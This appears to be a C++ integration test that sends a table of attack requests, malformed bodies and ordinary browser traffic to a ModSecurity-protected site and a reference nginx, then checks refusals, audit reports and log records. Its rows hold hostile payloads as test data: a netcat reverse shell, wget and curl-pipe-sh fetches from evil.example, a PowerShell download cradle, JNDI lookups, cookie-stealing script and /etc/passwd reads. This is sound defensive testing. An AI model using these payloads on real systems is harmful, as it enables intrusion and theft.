// The daemon's WAF site against the rule set's own recommended setup on
// real nginx (wafreference.h): a table of attacks of every family, broken
// bodies, protocol violations and ordinary browser traffic sent to both.
// Every request the reference refuses, the site refuses. Where the site
// refuses alone, its default action decided: it denies on the first rule
// that matches, where the reference adds the rule's score and blocks from
// 5 on; each such request is listed with its rule.
#include <gtest/gtest.h>
#include <re2/re2.h>
#include <sys/stat.h>

#include <algorithm>
#include <filesystem>
#include <map>
#include <regex>
#include <string>
#include <utility>
#include <vector>

#include "core/futils/text.h"
#include "integration/wafreference.h"
#include "logs/SyslogUnix/errorlines.h"
#include "support/support.h"
#include "waf/modsecurity/ModSecSyslogParser/ModSecSyslogParser.h"
#include "waf/modsecurity/ModSecurityParser/ModSecurityParser.h"

namespace {

namespace fs = std::filesystem;
using wafreference::Client;

// Head puts these lines into each request it builds, so the rows differ from browser traffic just
// in what they mean to test. Requests written out by hand in the tables go without them. The last
// line ends in CRLF because more header lines or the blank line follow directly.
constexpr const char* kBrowser =
    "User-Agent: Mozilla/5.0 (X11; Linux x86_64; rv:115.0) Gecko/20100101 Firefox/115.0\r\n"
    "Accept: text/html,application/xhtml+xml,application/xml;q=0.9,*/*;q=0.8\r\n"
    "Accept-Language: en-US,en;q=0.5\r\n"
    "Accept-Encoding: gzip, deflate\r\n";
// The value as it stands in the Content-Type header. A delimiter line in a body puts two more
// hyphens before it, and the closing one adds two after it, so the line in the body starts with
// six hyphens here.
constexpr const char* kBoundary = "----WafBoundary7MA4YWxk";
// What the bodies of the quirk table carry.
constexpr const char* kAttack = "1' UNION SELECT password FROM users-- <script>alert(1)</script>";

// Gives the request line and headers without the blank line that ends them, so that Post can go on
// adding headers. A caller that wants a request without a body must append the final CRLF itself.
// `extra` has to be whole header lines, each with its own CRLF, and `target` goes out as given, so
// spaces in it must already be percent-encoded.
std::string Head(std::string_view method, std::string_view target, std::string_view extra = "") {
  return std::string(method) + " " + std::string(target) +
         " HTTP/1.1\r\nHost: " + wafreference::kHost + "\r\n" + kBrowser + std::string(extra);
}
std::string Get(std::string_view target, std::string_view extra = "") {
  // The CRLF added here is the empty line that ends the headers; without it the server would go on
  // waiting for more of them.
  return Head("GET", target, extra) + "\r\n";
}
std::string Post(std::string_view target, std::string_view type, std::string_view body,
                 std::string_view extra = "") {
  // The length is counted from the body in bytes, so a body that is broken inside is still framed
  // correctly: "a=1" goes out with Content-Length: 3. What is tested is then the parsing of the
  // body and not a short or overlong read. `extra` comes before the Content-Type line.
  return Head("POST", target, extra) + "Content-Type: " + std::string(type) +
         "\r\nContent-Length: " + std::to_string(body.size()) + "\r\n\r\n" + std::string(body);
}
std::string Form(std::string_view body) {
  // The body is sent as it is, so callers write it already form-encoded: "+" for a space, and %2B
  // where a real plus sign is meant.
  return Post("/login", "application/x-www-form-urlencoded", body);
}
std::string Json(std::string_view body) { return Post("/api/items", "application/json", body); }
std::string Xml(std::string_view body) { return Post("/api/items", "application/xml", body); }
std::string Multipart(std::string_view body) {
  // Only the header names the boundary; nothing is framed here. The caller supplies the delimiter
  // lines itself, which is what lets the tables send bodies with missing, altered or unclosed
  // parts.
  return Post("/upload", std::string("multipart/form-data; boundary=") + kBoundary, body);
}
// One form field, well formed.
std::string Field(std::string_view name, std::string_view value) {
  // Holds the opening delimiter, one part and the closing delimiter, so it is a complete body.
  // Rows that spoil just the Content-Type header pair it with Post directly, which leaves the
  // header as the one thing wrong.
  return std::string("--") + kBoundary + "\r\nContent-Disposition: form-data; name=\"" +
         std::string(name) + "\"\r\n\r\n" + std::string(value) + "\r\n--" + kBoundary + "--\r\n";
}

// Family and name joined as "family: name" label the row in failures and are its key in
// kDenyDecides, so renaming a row listed there means changing the key too. The request is kept
// without the marker header, which Marked adds on sending.
struct Row {
  const char* family;
  const char* name;
  std::string request;
};

// Ordinary traffic comes first: both must serve it.
constexpr std::string_view kBrowserFamily = "browser";

// A row's index in this list becomes its X-Row number, so rows may be added or moved freely. A row
// outside the browser family has to be refused by at least one of the two servers, or the test
// fails it as testing nothing.
std::vector<Row> Rows() {
  // Two parts, a plain field and a text file. The CRLF before each later delimiter belongs to the
  // delimiter and not to the value, so the file's content ends with the newline after "museum.".
  const std::string upload = std::string("--") + kBoundary +
                             "\r\nContent-Disposition: form-data; name=\"title\"\r\n\r\n"
                             "Holiday notes\r\n--" +
                             kBoundary +
                             "\r\nContent-Disposition: form-data; name=\"file\"; "
                             "filename=\"notes.txt\"\r\nContent-Type: text/plain\r\n\r\n"
                             "Day one: the beach.\nDay two: the museum.\n\r\n--" +
                             kBoundary + "--\r\n";
  // Targets are percent-encoded where a raw space would split the request line. The JSON rows use
  // R"j( ... )j" because some bodies hold a parenthesis followed by a quote, as in
  // shell_exec('ls')", which would end a plain raw string early.
  return {
      {"browser", "home page", Get("/")},
      {"browser", "page", Get("/about/team.html")},
      {"browser", "search", Get("/search?q=hello+world&page=2")},
      {"browser", "utf-8 query", Get("/search?q=caf%C3%A9+cr%C3%A8me")},
      {"browser", "script", Get("/static/app.js", "Referer: http://waf.test/\r\n")},
      {"browser", "image", Get("/images/logo.png", "Referer: http://waf.test/about/\r\n")},
      {"browser", "cookies", Get("/account", "Cookie: session=4f9a2c1d; theme=dark\r\n")},
      {"browser", "head", Head("HEAD", "/") + "\r\n"},
      {"browser", "options", Head("OPTIONS", "/api/items") + "\r\n"},
      {"browser", "login form", Form("user=alice&password=correct+horse+battery")},
      {"browser", "comment form", Form("name=Alice&comment=Merci+beaucoup%2C+tr%C3%A8s+bien")},
      {"browser", "json", Json(R"j({"name":"Alice","items":[1,2,3],"note":"hello"})j")},
      {"browser", "xml", Xml("<?xml version=\"1.0\"?><order><item>42</item></order>")},
      {"browser", "upload", Multipart(upload)},
      {"browser", "api query", Get("/api/items?id=42&sort=name&order=asc")},

      {"sqli", "tautology", Get("/item?id=1'%20OR%20'1'='1")},
      {"sqli", "union", Get("/item?id=1%20UNION%20SELECT%20username,password%20FROM%20users--")},
      {"sqli", "stacked", Get("/item?id=1;DROP%20TABLE%20users")},
      {"sqli", "sleep", Get("/item?id=1%20AND%20SLEEP(5)")},
      {"sqli", "comment login", Form("user=admin'--&password=x")},
      {"sqli", "or form", Form("user=x&password=x'%20or%201=1--")},
      {"sqli", "json", Json(R"j({"id":"1' UNION SELECT null,version()--"})j")},
      {"sqli", "cookie", Get("/account", "Cookie: id=1' or '1'='1\r\n")},
      {"sqli", "extractvalue", Get("/item?id=1%20AND%20extractvalue(1,concat(0x7e,version()))")},
      {"sqli", "benchmark", Get("/item?id=benchmark(10000000,md5(1))")},
      {"sqli", "inline comments", Get("/item?q=admin'/**/or/**/1=1%23")},
      {"sqli", "waitfor", Get("/item?order=id;waitfor%20delay%20'0:0:5'--")},
      {"sqli", "user agent", Get("/", "X-Forwarded-Host: x\r\nReferer: ' or 1=1--\r\n")},

      {"xss", "script tag", Get("/search?q=%3Cscript%3Ealert(1)%3C/script%3E")},
      {"xss", "img onerror", Get("/search?q=%3Cimg%20src=x%20onerror=alert(1)%3E")},
      {"xss", "javascript url", Get("/search?q=javascript:alert(document.cookie)")},
      {"xss", "svg onload", Get("/search?q=%3Csvg/onload=alert(1)%3E")},
      {"xss", "iframe", Get("/search?q=%3Ciframe%20src=%22javascript:alert(1)%22%3E")},
      {"xss", "form",
       Form("comment=%3Cscript%3Edocument.location='http://evil/'%2Bdocument.cookie%3C/script%3E")},
      {"xss", "json", Json(R"j({"name":"<img src=x onerror=alert(1)>"})j")},
      {"xss", "body onload", Get("/search?q=%3Cbody%20onload%3Dalert(1)%3E")},
      {"xss", "referer", Get("/", "Referer: <script>alert(1)</script>\r\n")},
      {"xss", "anchor", Get("/search?q=%3Ca%20href=%22javascript:alert(1)%22%3Ex%3C/a%3E")},
      {"xss", "style url",
       Get("/search?q=%3Cdiv%20style=%22background:url(javascript:alert(1))%22%3E")},
      {"xss", "breakout",
       Get("/search?q=%22%3E%3Cscript%3Ealert(String.fromCharCode(88,83,83))%3C/script%3E")},
      {"xss", "cookie", Get("/", "Cookie: pref=<script>alert(1)</script>\r\n")},

      {"rce", "semicolon", Get("/ping?host=x;cat%20/etc/passwd")},
      {"rce", "pipe", Get("/ping?host=127.0.0.1%7Cwhoami")},
      {"rce", "backticks", Get("/ping?host=%60whoami%60")},
      {"rce", "subshell", Get("/ping?host=$(id)")},
      {"rce", "wget", Get("/ping?host=x;wget%20http://evil.example/x.sh")},
      {"rce", "reverse shell", Form("host=x;nc%20-e%20/bin/sh%201.2.3.4%204444")},
      {"rce", "bash -c", Get("/ping?host=;/bin/bash%20-c%20'id'")},
      {"rce", "shellshock", Get("/", "X-Api: () { :; }; /bin/bash -c \"id\"\r\n")},
      {"rce", "powershell",
       Get("/run?c=powershell.exe%20-nop%20-c%20%22iex(New-Object%20Net.WebClient).DownloadString('"
           "http://x')%22")},
      {"rce", "cmd.exe", Get("/run?c=x%26cmd.exe%20/c%20dir")},
      {"rce", "newline", Get("/ping?host=x%0Aid")},
      {"rce", "json", Json(R"j({"host":"x; curl http://evil.example/x | sh"})j")},

      {"lfi", "passwd", Get("/view?file=../../../../etc/passwd")},
      {"lfi", "encoded", Get("/view?file=..%2f..%2f..%2fetc%2fpasswd")},
      {"lfi", "doubled", Get("/view?file=....//....//etc/shadow")},
      {"lfi", "absolute", Get("/view?file=/etc/passwd")},
      {"lfi", "windows", Get("/view?file=..\\..\\..\\windows\\win.ini")},
      {"lfi", "dots encoded", Get("/view?file=%2e%2e%2f%2e%2e%2fetc%2fhosts")},
      {"lfi", "proc", Get("/view?file=/proc/self/environ")},
      {"lfi", "overlong", Get("/view?file=..%c0%af..%c0%afetc/passwd")},
      {"lfi", "form", Form("file=../../../../etc/group")},
      {"lfi", "git config", Get("/.git/config")},
      {"lfi", "env file", Get("/.env")},
      {"lfi", "htaccess", Get("/.htaccess")},

      {"rfi", "trailing question", Get("/page?url=http://evil.example/shell.txt?")},
      {"rfi", "ip address", Get("/page?inc=http://192.168.1.1/x.php")},
      {"rfi", "ftp address", Get("/page?inc=ftp://10.1.1.1/x.txt")},
      {"rfi", "ftp", Get("/page?file=ftp://evil.example/x.txt?")},
      {"rfi", "https", Get("/page?page=https://evil.example/x.php?")},
      {"rfi", "other domain", Get("/page?src=http://evil.example/payload")},
      {"rfi", "ip form", Form("url=http://10.0.0.1/payload")},
      {"rfi", "encoded", Get("/page?t=http%3A%2F%2F192.168.0.1%2Fx")},
      {"rfi", "null byte", Get("/page?u=https://evil.example/payload.txt%00")},
      {"rfi", "json", Json(R"j({"url":"http://192.168.7.7/shell.txt"})j")},
      {"rfi", "file scheme", Get("/page?x=file:///etc/passwd")},
      {"rfi", "other domain form", Form("next=https://attacker.example/steal")},

      {"php", "open tag", Get("/x?v=%3C?php%20system($_GET['c']);%20?%3E")},
      {"php", "php input", Get("/x?f=php://input")},
      {"php", "php filter", Get("/x?f=php://filter/convert.base64-encode/resource=index.php")},
      {"php", "phpinfo", Get("/x?v=phpinfo()")},
      {"php", "eval", Get("/x?code=eval(base64_decode('aWQ='))")},
      {"php", "system", Get("/x?v=system('id');")},
      {"php", "server variable", Get("/x?v=$_SERVER['HTTP_HOST']")},
      {"php", "file_get_contents", Get("/x?v=file_get_contents('/etc/passwd')")},
      {"php", "object injection", Get("/x?v=O:8:%22stdClass%22:1:%7Bs:1:%22a%22;s:1:%22b%22;%7D")},
      {"php", "short tag form", Form("v=%3C?=%20%60id%60%20?%3E")},
      {"php", "assert", Get("/x?v=assert($_POST[1])")},
      {"php", "config directive", Get("/x?auto_prepend_file=/etc/passwd")},
      {"php", "shell_exec", Json(R"j({"v":"shell_exec('ls')"})j")},

      {"java", "jndi", Get("/x?v=$%7Bjndi:ldap://evil.example/a%7D")},
      {"java", "file stream", Get("/x?v=java.io.FileOutputStream")},
      {"java", "runtime exec", Get("/x?v=java.lang.Runtime.getRuntime().exec(%22id%22)")},
      {"java", "xwork", Get("/x?v=com.opensymphony.xwork2.ActionContext")},
      {"java", "process builder", Get("/x?v=new%20java.lang.ProcessBuilder(%22id%22).start()")},
      {"java", "ognl", Get("/x?v=%25%7B(%23_='multipart/form-data').(%23cmd='id')%7D")},
      {"java", "struts content type",
       Post("/upload.action",
            "%{(#_='multipart/"
            "form-data').(#cmd='id').(#iswin=(@java.lang.System@getProperty('os.name')))}",
            "x=1")},
      {"java", "serialized", Get("/x?v=rO0ABQ0XdGVzdA")},
      {"java", "script engine", Get("/x?v=javax.script.ScriptEngineManager")},
      {"java", "invoker transformer",
       Form("v=org.apache.commons.collections.functors.InvokerTransformer")},
      {"java", "jndi rmi json", Json(R"j({"v":"${jndi:rmi://evil.example/a}"})j")},
      {"java", "jndi nested", Get("/x?v=$%7B$%7Blower:j%7Dndi:ldap://evil.example/a%7D")},

      {"nodejs", "nd func", Get("/x?v=_$$ND_FUNC$$_function(){return%201}")},
      {"nodejs", "js function", Get("/x?v=__js_function")},
      {"nodejs", "eval", Get("/x?v=eval(%22x%22)")},
      {"nodejs", "new function", Get("/x?v=new%20Function(%22return%201%22)")},
      {"nodejs", "fromcharcode", Get("/x?v=String.fromCharCode(120)")},
      {"nodejs", "anonymous function", Get("/x?v=function()%20%7Breturn%201%7D")},
      {"nodejs", "constructor", Get("/x?v=this.constructor.constructor")},
      {"nodejs", "module exports", Get("/x?v=module.exports%20=%201")},
      {"nodejs", "json", Json(R"j({"v":"_$$ND_FUNC$$_function(){require('child_process')}"})j")},
      {"nodejs", "form", Form("v=new+Function(%22return+process%22)")},
      {"nodejs", "cookie", Get("/", "Cookie: prefs=this.constructor.constructor\r\n")},
      {"nodejs", "argument name", Get("/x?eval(1)=x")},

      {"session", "cookie expires",
       Get("/x?v=document.cookie=%22id=1;%20expires=Fri,%2031%20Dec%202100%22")},
      {"session", "meta set-cookie",
       Get("/x?v=%3Cmeta%20http-equiv=%22Set-Cookie%22%20content=%22id=1%22%3E")},
      {"session", "jsessionid", Get("/x?jsessionid=abc123")},
      {"session", "phpsessid", Get("/x?PHPSESSID=abc123")},
      {"session", "aspsessionid", Get("/x?aspsessionid=abc123")},
      {"session", "session_id", Get("/x?session_id=abc123")},
      {"session", "cfid", Get("/x?cfid=1")},
      {"session", "cftoken", Get("/x?cftoken=1")},
      {"session", "jservsession", Get("/x?jservsession=1")},
      {"session", "off-domain referer",
       Get("/x?phpsessid=abc123", "Referer: http://evil.example/\r\n")},
      {"session", "form", Form("weblogicsession=abc123")},
      {"session", "cookie domain form", Form("v=x.cookie=%22a=b;domain=.waf.test%22")},

      {"protocol", "get with body", Head("GET", "/") + "Content-Length: 5\r\n\r\nhello"},
      {"protocol", "content type", Post("/x", "application/x-evil", "a=1")},
      {"protocol", "charset",
       Post("/x", "application/x-www-form-urlencoded; charset=utf-7", "a=1")},
      {"protocol", "proxy header", Get("/", "Proxy: http://evil.example:8080\r\n")},
      {"protocol", "restricted extension", Get("/backup.sql")},
      {"protocol", "ranges", Get("/", "Range: bytes=0-1,2-3,4-5,6-7,8-9,10-11\r\n")},
      {"protocol", "null byte", Get("/x?v=a%00b")},
      {"protocol", "bad encoding", Get("/x?v=%zz")},
      {"protocol", "method", Head("DELETE", "/x") + "\r\n"},
      {"protocol", "response splitting", Get("/x?v=foo%0d%0aSet-Cookie:%20a=b")},
      {"protocol", "smuggled request", Get("/x?v=x%0d%0aGET%20/admin%20HTTP/1.1")},
      {"protocol", "header injection", Get("/x?v=foo%0d%0aX-Injected:%20y")},
      {"protocol", "malformed header",
       "GET / HTTP/1.1\r\nHost: waf.test\r\nBad header line\r\n\r\n"},
      {"protocol", "double charset",
       Post("/x", "text/plain; charset=utf-8; charset=iso-8859-1", "a=1")},
      {"protocol", "backup file", Get("/index.php.bak")},

      {"challenge path", "query",
       Get("/challenge.html?id=1%27%20UNION%20SELECT%20password%20FROM%20users--")},
      {"challenge path", "cookie", Get("/challenge-verify.html", "Cookie: id=1' or '1'='1\r\n")},
      {"challenge path", "encoded question mark",
       Get("/challenge.html%3f/../login.php?id=1%27%20UNION%20SELECT%20password%20FROM%20users--")},
      {"challenge path", "verifier body",
       Post("/challenge-verify.html", "application/json",
            R"j({"nonce":"1' UNION SELECT password FROM users--"})j")},

      {"nginx refuses", "dot-dot above the root",
       "GET /..%2f..%2f..%2fetc%2fpasswd HTTP/1.1\r\nHost: waf.test\r\n\r\n"},
      {"nginx refuses", "length and chunked",
       "POST /form HTTP/1.1\r\nHost: waf.test\r\nContent-Length: 3\r\nTransfer-Encoding: "
       "chunked\r\n\r\n0\r\n\r\n"},
      {"nginx refuses", "empty host", "GET / HTTP/1.1\r\nHost: \r\n\r\n"},

      {"broken body", "json unterminated", Json(R"j({"a":)j")},
      {"broken body", "json missing brace", Json(R"j({"a": "x")j")},
      {"broken body", "json array", Json("[1,2")},
      {"broken body", "json bare key", Json("{a:1}")},
      {"broken body", "json trailing", Json(R"j({"a":"x"}})j")},
      {"broken body", "json text", Json("not json at all")},
      {"broken body", "xml mismatched", Xml("<a><b></a>")},
      {"broken body", "xml unclosed", Xml("<?xml version=\"1.0\"?><root>")},
      {"broken body", "xml attribute", Xml("<a attr=\"x>y</a>")},
      {"broken body", "xml text", Xml("just text")},
      {"broken body", "multipart unclosed",
       Multipart(std::string("--") + kBoundary +
                 "\r\nContent-Disposition: form-data; name=\"a\"\r\n\r\nvalue\r\n")},
      {"broken body", "multipart no boundary",
       Post("/upload", "multipart/form-data", Field("a", "value"))},
      {"broken body", "multipart no disposition",
       Multipart(std::string("--") + kBoundary + "\r\nContent-Type: text/plain\r\n\r\nvalue\r\n--" +
                 kBoundary + "--\r\n")},
      {"broken body", "multipart quoted boundary",
       Post("/upload", std::string("multipart/form-data; boundary=\"") + kBoundary + "\"x",
            Field("a", "value"))},
  };
}

// The requests the site refuses alone, with the rule that decided.
// Both are warnings (score 3), below the reference's threshold of 5.
const std::map<std::string, int> kDenyDecides = {
    {"protocol: bad encoding", 920220},  // URL encoding abuse
    {"protocol: ranges", 920200},        // Range header with too many fields
};

// The rule the site's audit report of row `row` names as the one that
// denied; 0 when there is none.
int DeniedBy(const std::string& audit_dir, int row) {
  // Captures the digits of a rule's id field: [id "920220"] gives 920220. It is static so that the
  // expression is compiled once and not for each row looked up.
  static const std::regex id("\\[id \"([0-9]+)\"\\]");
  // The newline at the end keeps one row from matching another whose number starts with the same
  // digits: "X-Row: 1" followed by a newline is not found in the report of row 12.
  const std::string marker = "X-Row: " + std::to_string(row) + "\n";
  int found = 0;
  // The client can have its answer before the report is on disk, so the directory is searched
  // again and again for up to ten seconds. If the time runs out, `found` stays 0, and the caller's
  // comparison with the expected rule shows it.
  testsupport::WaitUntil(
      [&] {
        // With an error code the iterator does not throw when the directory is missing or a step
        // fails. The walk just ends, the lambda returns false, and the next round starts over.
        std::error_code ec;
        for (fs::recursive_directory_iterator it(audit_dir, ec), end; !ec && it != end;
             it.increment(ec)) {
          if (!it->is_regular_file()) continue;
          const std::string report = testsupport::ReadFile(it->path().string());
          if (report.find(marker) == std::string::npos) continue;
          std::smatch m;
          for (const auto& line : futils::SplitLines(report)) {
            // The match object keeps iterators into the string it searched, so the line is copied
            // into a named string that is still alive when m[1] is read below.
            const std::string text(line);
            // A report can also name rules that matched without deciding. Only a line that says
            // "Access denied" counts, and the first one that also carries an id ends the search.
            if (text.find("Access denied") != std::string::npos && std::regex_search(text, m, id)) {
              found = std::stoi(m[1]);
              return true;
            }
          }
        }
        return false;
      },
      std::chrono::seconds(10));
  return found;
}

// Inserts the row's marker header after the request line.
std::string Marked(const std::string& request, int row) {
  // The marker goes between the request line and the first header, so neither the target nor the
  // body changes and a Content-Length stays right. For row 7, "GET / HTTP/1.1" is followed by
  // "X-Row: 7" and then by the original headers. The request must contain a CRLF, since the
  // insertion point is found from the first one.
  const std::size_t at = request.find("\r\n");
  return request.substr(0, at + 2) + "X-Row: " + std::to_string(row) + "\r\n" +
         request.substr(at + 2);
}

// Adds nothing to the shared fixture; it gives the tests below a suite name of their own.
class WafReference : public wafreference::WafReferenceTest {};

TEST_F(WafReference, SiteRefusesWhatTheReferenceRefuses) {
  // The method list leaves out DELETE, which the table's "method" row relies on to be refused. PUT
  // is allowed although no row sends it.
  StartReference(2, "GET HEAD POST OPTIONS PUT");
  Start();
  const std::vector<Row> rows = Rows();
  Client site(wafreference::kSitePort), reference(wafreference::kRefPort);
  std::vector<int> site_status, ref_status;
  // All requests are sent before any result is judged. The two status lists grow in step with
  // `rows`, so the same index finds a row, both of its answers and its X-Row marker.
  for (std::size_t i = 0; i < rows.size(); ++i) {
    // Both servers get the same bytes, marker included, so a difference in their answers cannot
    // come from a difference in the requests.
    const std::string request = Marked(rows[i].request, static_cast<int>(i));
    site_status.push_back(site.Send(request));
    ref_status.push_back(reference.Send(request));
  }

  // Collects the rows that the site refuses and the reference serves, with the rule that denied
  // each. The whole map is compared at the end, which catches a new difference, one that has gone
  // away and one decided by another rule.
  std::map<std::string, int> differences;
  for (std::size_t i = 0; i < rows.size(); ++i) {
    const Row& row = rows[i];
    const std::string name = std::string(row.family) + ": " + row.name;
    SCOPED_TRACE(name);
    // A refusal: an error status, or a connection closed without an answer.
    const auto refused = [](int status) { return status == 0 || status >= 400; };
    // Status 0, 403 and 405 count as refusals; 200 and 302 do not.
    const bool site_refused = refused(site_status[i]), ref_refused = refused(ref_status[i]);
    SCOPED_TRACE("site " + std::to_string(site_status[i]) + ", reference " +
                 std::to_string(ref_status[i]));
    // Ordinary traffic must get exactly 200 from both, so a redirect fails here as well as a
    // refusal. The row then ends, which keeps a wrongly refused browser request out of
    // `differences`; its own failure already reports it.
    if (row.family == kBrowserFamily) {
      EXPECT_EQ(site_status[i], 200);
      EXPECT_EQ(ref_status[i], 200);
      continue;
    }
    // The two need not answer alike, only both refuse: the site's 405 against the reference's 403
    // passes.
    if (ref_refused) {
      EXPECT_TRUE(site_refused) << "the site let through what the reference refused ("
                                << ref_status[i] << ")";
      continue;
    }
    // An attack that both servers let through would pass unnoticed without this branch. The
    // failure is not fatal, so the remaining rows are still judged.
    if (!site_refused) {
      ADD_FAILURE() << "neither refuses: the row tests nothing";
      continue;
    }
    // The index has to be the one given to Marked above, because the report is found by that
    // number. A refusal that no rule made, or whose report never appears, is entered as 0 and so
    // fails the comparison below.
    differences[name] = DeniedBy(ModSecurityParser::AuditDir(), static_cast<int>(i));
  }
  EXPECT_EQ(differences, kDenyDecides);
}

// Bodies the engine cannot parse cleanly are refused with 400 by both,
// with an attack inside that a well-formed body shows to the rules.
TEST_F(WafReference, MultipartQuirksAnswer400WithTheAttackInside) {
  StartReference(2, "GET HEAD POST OPTIONS PUT");
  Start();
  // The part's header, its blank line and the attack, without a CRLF at the end. Each quirk adds
  // that itself, together with the delimiter that follows.
  const std::string part =
      std::string("Content-Disposition: form-data; name=\"comment\"\r\n\r\n") + kAttack;
  const std::string b = kBoundary;
  struct Quirk {
    const char* name;
    std::string body;
    int site, reference;
  };
  // The first row is the control: the same attack in a clean body is caught by the rules, with 405
  // from the site and 403 from the reference. The 400 in the other rows can then be put down to
  // the damaged framing. Each of those spoils one thing: text before the first delimiter, a header
  // continued on a second line, a delimiter with an "x" after it, or bare LF line ends.
  const Quirk quirks[] = {
      {"well formed", "--" + b + "\r\n" + part + "\r\n--" + b + "--\r\n", 405, 403},
      {"data before the first boundary",
       "preamble\r\n--" + b + "\r\n" + part + "\r\n--" + b + "--\r\n", 400, 400},
      {"folded part header",
       "--" + b + "\r\nContent-Disposition: form-data;\r\n name=\"comment\"\r\n\r\n" + kAttack +
           "\r\n--" + b + "--\r\n",
       400, 400},
      {"boundary-like line",
       "--" + b + "\r\n" + part + "\r\n--" + b + "x\r\nmore\r\n--" + b + "--\r\n", 400, 400},
      {"lf line ends",
       futils::ReplaceAll("--" + b + "\r\n" + part + "\r\n--" + b + "--\r\n", "\r\n", "\n"), 400,
       400},
  };
  Client site(wafreference::kSitePort), reference(wafreference::kRefPort);
  for (const Quirk& q : quirks) {
    SCOPED_TRACE(q.name);
    // The request is built around the finished body, so its length is right even for the LF row,
    // where each line end is one byte shorter. The request's own headers keep CRLF in that row
    // too; only the body was converted.
    const std::string request = Multipart(q.body);
    EXPECT_EQ(site.Send(request), q.site);
    EXPECT_EQ(reference.Send(request), q.reference);
  }
}

// The alert records the log road makes of what nginx sent its syslog socket
// (one record each for the site's realtime and access logs), counted by
// request line.
class AlertRecords {
 public:
  AlertRecords() {
    // These hooks belong to the parser and not to this object, so one AlertRecords at a time can
    // use them. Each host name is taken for site 1 and the AddBuffer hook does nothing. The two
    // log hooks copy the text into this object's lists, as a string_view does not own what it
    // points to.
    ModSecSyslogParser::HostToSiteID.Set([](std::string_view) -> std::int64_t { return 1; });
    ModSecSyslogParser::HostTableGetCached.Set([] { return std::size_t{1}; });
    ModSecSyslogParser::AddBuffer.Set(
        [](std::string_view, std::string_view, std::string_view, int) {});
    ModSecSyslogParser::LogToLegacy.Set(
        [this](std::string_view text, std::int64_t) { realtime_.emplace_back(text); });
    ModSecSyslogParser::LogToTemp.Set(
        [this](std::string_view text, std::int64_t) { access_.emplace_back(text); });
  }
  ~AlertRecords() {
    // Two of the hooks hold `this`. Left in place, they would write into a destroyed object as
    // soon as a later test parsed a line, so what the constructor set is reset here in full.
    ModSecSyslogParser::HostToSiteID.Reset();
    ModSecSyslogParser::HostTableGetCached.Reset();
    ModSecSyslogParser::AddBuffer.Reset();
    ModSecSyslogParser::LogToLegacy.Reset();
    ModSecSyslogParser::LogToTemp.Reset();
  }
  // Passes the lines received since the last call down the road.
  void Take(testsupport::SyslogCatcher& catcher) {
    const auto lines = catcher.Lines();
    for (std::size_t i = taken_; i < lines.size(); ++i) {
      // Lines without the error log's tag are skipped but still count as taken, so they are not
      // looked at again.
      if (lines[i].find("nginxerror:") != std::string::npos) SyslogUnix::parseNginxError(lines[i]);
    }
    taken_ = lines.size();
  }
  // Records of each log whose request line holds `request`; all when empty.
  std::pair<int, int> Count(const std::string& request) const {
    // An empty string is found at position 0 of any record, which is why an empty `request` counts
    // them all. The cast turns the iterator difference type into the int that the returned pair
    // holds.
    const auto count = [&](const std::vector<std::string>& records) {
      return static_cast<int>(std::count_if(records.begin(), records.end(), [&](const auto& r) {
        return r.find(request) != std::string::npos;
      }));
    };
    return {count(realtime_), count(access_)};
  }

 private:
  // Filled by the LogToLegacy and LogToTemp hooks, in that order, and never cleared, so counts
  // grow over the life of the object. A caller that wants the change must compare two counts.
  std::vector<std::string> realtime_, access_;
  // How many of the catcher's lines Take has already gone through.
  std::size_t taken_ = 0;
};

// The audit reports of the site that hold `text`.
std::vector<std::string> ReportsWith(const std::string& text) {
  std::vector<std::string> reports;
  std::error_code ec;
  // Walks the directory once and does not wait, unlike DeniedBy, so the caller must know that the
  // report is already written. A missing directory gives an empty list, and an empty `text` gives
  // every regular file, which the test below uses to count reports.
  for (fs::recursive_directory_iterator it(ModSecurityParser::AuditDir(), ec), end;
       !ec && it != end; it.increment(ec)) {
    if (it->is_regular_file() &&
        testsupport::ReadFile(it->path().string()).find(text) != std::string::npos) {
      reports.push_back(it->path().string());
    }
  }
  return reports;
}

// A refused request is judged once: one alert record in each of the site's
// logs, one audit report of the request as the client sent it (method,
// URI), one stored event, and the site's own page for its status. A
// request nginx refuses while reading it keeps nginx's status, as with the
// reference, and no rule runs against it.
TEST_F(WafReference, OneRefusalIsOneRecordOneReportOneEvent) {
  // The socket has to exist before nginx starts and sends to it, so the catcher is made before
  // Start.
  testsupport::SyslogCatcher catcher(t.path(), "/run/nginx/syslog.sock");
  ::chmod(t("/run/nginx/syslog.sock").c_str(), 0666);  // nginx's workers send as www-data
  // Written before the site is rebuilt and nginx is started. The loop below expects exactly this
  // text as the body of a 405, which tells the site's own page from nginx's built-in one.
  testsupport::WriteFile(t("/usr/share/zelmar-core/405.html"), "<p>refused by the WAF</p>");
  auto rebuilt = SitesBuilder::Run(1, false, false, false);
  ASSERT_TRUE(rebuilt.result.ok) << rebuilt.result.error;
  StartReference(2, "GET HEAD POST OPTIONS PUT");
  Start();
  AlertRecords records;
  // The process id makes the paths belong to this run: process 4321 asks for /body-4321. Records
  // and reports of other requests then cannot be counted as belonging to these.
  const std::string tag = std::to_string(::getpid());
  // One row for each place a refusal can come from: the body, the query and the method. The rule
  // range is half open, so for 941000 to 942000 an id of 941100 passes and 942000 does not.
  const struct {
    const char* name;
    const char* method;
    std::string path, request;
    int rule_from, rule_to;  // the event's rule id lies in [from, to)
  } refused[] = {
      {"form body (phase 2)", "POST", "/body-" + tag, "", 941000, 942000},
      {"query (phase 2)", "GET",
       "/query-" + tag + "?id=1%20UNION%20SELECT%20password%20FROM%20users--", "", 942000, 943000},
      {"method (phase 1)", "DELETE", "/method-" + tag, "", 911000, 912000},
  };
  Client site(wafreference::kSitePort);
  for (const auto& r : refused) {
    SCOPED_TRACE(r.name);
    // The comparison goes through string_view because two char pointers would compare addresses
    // and not text. The POST row carries its attack in the body, so its path alone would not be
    // refused.
    const std::string request = std::string_view(r.method) == "POST"
                                    ? Post(r.path, "application/x-www-form-urlencoded",
                                           "comment=%3Cscript%3Ealert(1)%3C/script%3E")
                                    : Head(r.method, r.path) + "\r\n";
    // The path stays percent-encoded as it was sent. If the log or the report held a decoded or
    // rewritten URI, this line would not be found.
    const std::string line = std::string(r.method) + " " + r.path + " HTTP/1.1";
    EXPECT_EQ(site.Send(request), 405);
    EXPECT_EQ(site.body(), "<p>refused by the WAF</p>");
    // nginx takes the next request of a connection only once the previous
    // one has ended, its audit report written.
    EXPECT_EQ(site.Send(Get("/after")), 200);
    records.Take(catcher);
    // One record in the realtime log and one in the access log. A 0 would mean that a record was
    // lost, a 2 that one refusal was written twice.
    EXPECT_EQ(records.Count(line), std::make_pair(1, 1));

